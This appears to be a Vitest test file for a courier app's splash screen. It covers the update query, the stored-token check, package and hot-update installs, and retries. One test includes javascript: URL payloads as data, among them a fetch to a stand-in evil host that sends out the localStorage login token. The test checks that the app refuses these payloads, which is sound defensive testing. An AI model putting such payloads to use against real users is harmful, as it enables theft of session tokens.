import { describe, expect, it } from 'vitest'
import { Screens, Paths } from '@kestrun/contract'
import type { FakeHttpCall, FakeHttpReply } from '@/platform/http/fake'
import { startApp } from '@/test/app'
import { NO_NETWORK } from '@/net'

/**
 * `'no-reply'` is a request that gets no answer, which differs from an envelope with a refusing
 * status: a refused token leads to login, while a missing reply keeps the splash open with a
 * retry.
 */
type Answer = FakeHttpReply | 'no-reply'
/**
 * The outcome the app reads sits in `data.status`, so a refusal such as `envelope(412)` is still a
 * delivered reply. Download replies carry `statusCode` instead.
 */
const envelope = (status: number, body: unknown = null): FakeHttpReply => ({ data: { status, body, message: '' } })
/**
 * The defaults make a package release that matches the Android platform set up in `splash` and is
 * newer than the 1.9.9 the app reports. `over` comes last, so `release({ system: 'ios' })` changes
 * that one field and keeps the rest.
 */
const release = (over: Record<string, string> = {}) => envelope(200, { system: 'android', version: '2.0.0', text: '修复了一些问题', url: 'https://dl.example.com/rider.apk', type: 'package', ...over })

/** The splash over a scripted server: the update query, the token check, the download. */
async function splash(answers: { update?: Answer, token?: Answer, download?: Answer }, storage: Record<string, unknown> = {}, platform: Record<string, unknown> = {}) {
  const app = await startApp({
    server: false,
    platform: { storage, platformName: 'android', canInstallPackages: true, ...platform },
    start: Screens.splash,
  })
  const calls: string[] = []
  app.fake.http.handle((call: FakeHttpCall) => {
    const path = new URL(call.url).pathname
    // the login screen, once opened, looks up its agreements; only the splash's own calls count here
    if (path !== Paths.configByKey) calls.push(path)
    if (call.kind === 'download') return answers.download ?? { statusCode: 200, progress: [{ totalBytesWritten: 50, totalBytesExpectedToWrite: 100 }] }
    if (path === Paths.appUpdate) return answers.update ?? envelope(400)
    if (path === Paths.courierGetCourier) return answers.token ?? envelope(412)
    return envelope(400)
  })
  // the splash asked before the handler was set; ask again the way its retry does
  await app.navigator.relaunch(Screens.splash)
  await app.flush()
  return { ...app, calls, route: () => app.navigator.top?.path }
}

describe('start-up decision', () => {
  it.each([
    ['no token: login without asking the server', {}, {}, Screens.login, [Paths.appUpdate]],
    ['a refused token: login', { TOKEN: 't' }, { token: envelope(412) }, Screens.login, [Paths.appUpdate, Paths.courierGetCourier]],
    ['an accepted token: the hall', { TOKEN: 't' }, { token: envelope(200, { courierId: 1 }) }, Screens.hall, [Paths.appUpdate, Paths.courierGetCourier]],
    ['status "200" as text: the hall', { TOKEN: 't' }, { token: { data: { status: '200', body: {}, message: '' } } }, Screens.hall, [Paths.appUpdate, Paths.courierGetCourier]],
    ['no answer to the update query: the token check', { TOKEN: 't' }, { update: 'no-reply' as const, token: envelope(200, {}) }, Screens.hall, [Paths.appUpdate, Paths.courierGetCourier]],
    ['a release for another platform: the token check', {}, { update: release({ system: 'ios' }) }, Screens.login, [Paths.appUpdate]],
  ])('%s', async (_name, storage, answers, route, calls) => {
    const app = await splash(answers, storage)
    expect(app.route()).toBe(route)
    // the hall, once opened, asks for its own data
    expect(app.calls.filter((p) => p === Paths.appUpdate || p === Paths.courierGetCourier)).toEqual(calls)
    expect(app.fake.http.requests.find((c) => c.url.includes(Paths.appUpdate))?.header).toEqual({})
  })

  it.each([
    ['before the agreements were agreed to: the splash\'s retry', {}, Screens.splash, true],
    ['after the agreements were agreed to: login', { clientid: 'push-1' }, Screens.login, false],
  ])('no answer to the update query and no token, %s', async (_name, storage, route, offline) => {
    const answers: { update?: Answer } = { update: 'no-reply' }
    const app = await splash(answers, storage)
    expect(app.route()).toBe(route)
    expect(app.wrapper.find('.app-update__offline').exists()).toBe(offline)
    if (!offline) return
    answers.update = envelope(400)
    await app.wrapper.find('.app-update__retry').trigger('click')
    await app.flush()
    expect(app.route()).toBe(Screens.login)
  })

  it('sends system, version and role with the update query', async () => {
    const app = await splash({})
    const asked = app.fake.http.requests.find((c) => c.kind === 'request' && c.url.endsWith(Paths.appUpdate))
    // The `kind` test narrows the call to the variant that has `params`. If no request was found
    // the expression is `false`, and the comparison fails as it should.
    expect(asked?.kind === 'request' && asked.params).toEqual({ system: 'android', version: '1.9.9', role: 'courier' })
  })

  it('offers another try when the token check gets no reply, and goes on when it gets one', async () => {
    const answers: { token?: Answer } = { token: 'no-reply' }
    const app = await splash(answers, { TOKEN: 't' })
    expect(app.route()).toBe(Screens.splash)
    expect(app.wrapper.text()).toContain(NO_NETWORK)
    answers.token = envelope(200, {})
    await app.wrapper.find('.app-update__retry').trigger('click')
    await app.flush()
    expect(app.route()).toBe(Screens.hall)
  })
})

describe('a stored login', () => {
  // the update query answers only once the token check has been asked: one after the other never gets there
  async function splashAnsweringLate(update: Answer) {
    const app = await startApp({ server: false, platform: { storage: { TOKEN: 't' }, platformName: 'android', canInstallPackages: true }, start: Screens.splash })
    let tokenAsked!: () => void
    const asked = new Promise<void>((resolve) => { tokenAsked = resolve })
    app.fake.http.handle(async (call: FakeHttpCall) => {
      const path = new URL(call.url).pathname
      if (path === Paths.courierGetCourier) {
        tokenAsked()
        return envelope(200, { courierId: 1, courierName: '早到' })
      }
      if (path === Paths.appUpdate) {
        await asked
        return update
      }
      return envelope(400)
    })
    await app.navigator.relaunch(Screens.splash)
    await app.flush()
    return app
  }

  it('has the token checked while the update query runs, and goes on to the hall', async () => {
    const app = await splashAnsweringLate(envelope(400))
    expect(app.navigator.top?.path).toBe(Screens.hall)
  })

  it('leaves the token check\'s answer unused when a full package is offered', async () => {
    const app = await splashAnsweringLate(release())
    expect(app.navigator.top?.path).toBe(Screens.splash)
    expect(app.wrapper.find('.app-update__card').exists()).toBe(true)
    expect(app.fake.storage.dump().USERINFO).toBeUndefined()
  })
})

describe('full package', () => {
  it('shows the note; closing the prompt quits the app', async () => {
    const app = await splash({ update: release() })
    expect(app.wrapper.text()).toContain('修复了一些问题')
    await app.wrapper.find('.app-update__close').trigger('click')
    expect(app.fake.runtime.quits).toBe(1)
    expect(app.route()).toBe(Screens.splash)
  })

  it('downloads and installs once however often the button is tapped, then restarts', async () => {
    const app = await splash({ update: release() })
    const button = app.wrapper.find('.app-update__button')
    await button.trigger('click')
    await button.trigger('click')
    await app.flush()
    expect(app.fake.http.requests.filter((c) => c.kind === 'download')).toHaveLength(1)
    expect(app.fake.runtime.installs).toEqual([{ tempFilePath: expect.any(String), kind: 'package', version: '2.0.0' }])
    expect(app.fake.dialogs.alerts.map((a) => a.content)).toEqual(['应用资源下载完成！'])
    expect(app.fake.runtime.restarts).toBe(1)
  })

  it('tells of a failed download and lets the button work again', async () => {
    // The server does answer here, so this covers a finished download with a bad status, not a
    // lost connection.
    const app = await splash({ update: release(), download: { statusCode: 404 } })
    await app.wrapper.find('.app-update__button').trigger('click')
    await app.flush()
    expect(app.fake.dialogs.toasts.map((t) => t.title)).toContain('下载出错')
    // An absent `disabled` attribute reads as `undefined`, which means the button can be tapped
    // again.
    expect(app.wrapper.find('.app-update__button').attributes('disabled')).toBeUndefined()
  })

  it('hands any other address to the system once, however often the button is tapped', async () => {
    const app = await splash({ update: release({ url: 'https://apps.example.com/rider' }) })
    await app.wrapper.find('.app-update__button').trigger('click')
    await app.wrapper.find('.app-update__button').trigger('click')
    await app.flush()
    expect(app.fake.urlOpener.opened).toEqual(['https://apps.example.com/rider'])
    expect(app.fake.http.requests.filter((c) => c.kind === 'download')).toHaveLength(0)
  })

  // Neither address is a web address. The second one ends in `rider.apk`, so a check of the ending
  // alone would accept it.
  it.each([
    ['android', 'javascript:alert(document.cookie)'],
    ['web', 'javascript:fetch("//evil.example/"+localStorage.TOKEN)//rider.apk'],
  ])('on %s refuses to open the address %s and says why', async (system, url) => {
    // `system` has to equal `platformName`, otherwise the release counts as meant for another
    // platform and no button appears.
    const app = await splash({ update: release({ system, url }) }, {}, { platformName: system, canInstallPackages: system !== 'web' })
    await app.wrapper.find('.app-update__button').trigger('click')
    await app.flush()
    expect(app.fake.urlOpener.opened).toEqual([])
    expect(app.fake.dialogs.toasts.map((t) => t.title)).toEqual(['不支持打开该链接地址'])
  })

  it('on the web opens a package address instead of installing it', async () => {
    // This is the address that Android downloads and installs; with `canInstallPackages` off it
    // goes to the system instead.
    const app = await splash({ update: release({ system: 'web' }) }, {}, { platformName: 'web', canInstallPackages: false })
    await app.wrapper.find('.app-update__button').trigger('click')
    await app.flush()
    expect(app.fake.urlOpener.opened).toEqual(['https://dl.example.com/rider.apk'])
  })

  it.each([
    ['the app\'s own front page', 'http://localhost:8080/', ['http://localhost:8080/'], '已在浏览器中打开更新地址，请在那里下载安装新版本'],
    ['no address at all', 'not an address', [], '无法打开更新地址，请联系客服'],
  ])('with an address it cannot download (%s) says what became of it and lets the rider go on', async (_name, url, opened, told) => {
    const app = await splash({ update: release({ system: 'web', url }), token: envelope(200, { courierId: 1 }) }, { TOKEN: 't' }, { platformName: 'web', canInstallPackages: false })
    await app.wrapper.find('.app-update__button').trigger('click')
    await app.flush()
    expect(app.fake.urlOpener.opened).toEqual(opened)
    expect(app.wrapper.find('.app-update__handed').text()).toBe(told)
    expect(app.wrapper.text()).not.toContain('正在下载...')
    expect(app.fake.http.requests.filter((c) => c.kind === 'download')).toEqual([])
    await app.wrapper.find('.app-update__button').trigger('click')
    await app.flush()
    expect(app.route()).toBe(Screens.hall)
  })
})

describe('hot update', () => {
  it('downloads and installs at once without a prompt, then restarts', async () => {
    const app = await splash({ update: release({ type: 'hot', url: 'https://dl.example.com/rider.wgt' }) })
    expect(app.wrapper.find('.app-update__card').exists()).toBe(false)
    expect(app.fake.runtime.installs.map((i) => [i.kind, i.version])).toEqual([['hot', '2.0.0']])
    expect(app.fake.dialogs.calls.flatMap((c) => c.method === 'showLoading' ? [c.options.title] : [])).toEqual(['正在更新...', '安装更新文件...'])
    expect(app.fake.runtime.restarts).toBe(1)
  })

  it('tells of a failed install and goes on with the token check', async () => {
    const app = await startApp({ server: false, platform: { platformName: 'android' }, start: Screens.splash })
    app.fake.runtime.failInstalls(Object.assign(new Error('空间不足'), { code: 10 }))
    app.fake.http.handle((call) => call.kind === 'download'
      ? { statusCode: 200 }
      : new URL(call.url).pathname === Paths.appUpdate ? release({ type: 'hot', url: 'https://dl.example.com/r.wgt' }) : envelope(400))
    await app.navigator.relaunch(Screens.splash)
    await app.flush()
    expect(app.fake.dialogs.alerts.map((a) => a.content)).toEqual(['安装更新文件失败[10]：空间不足'])
    expect(app.navigator.top?.path).toBe(Screens.login)
  })
})
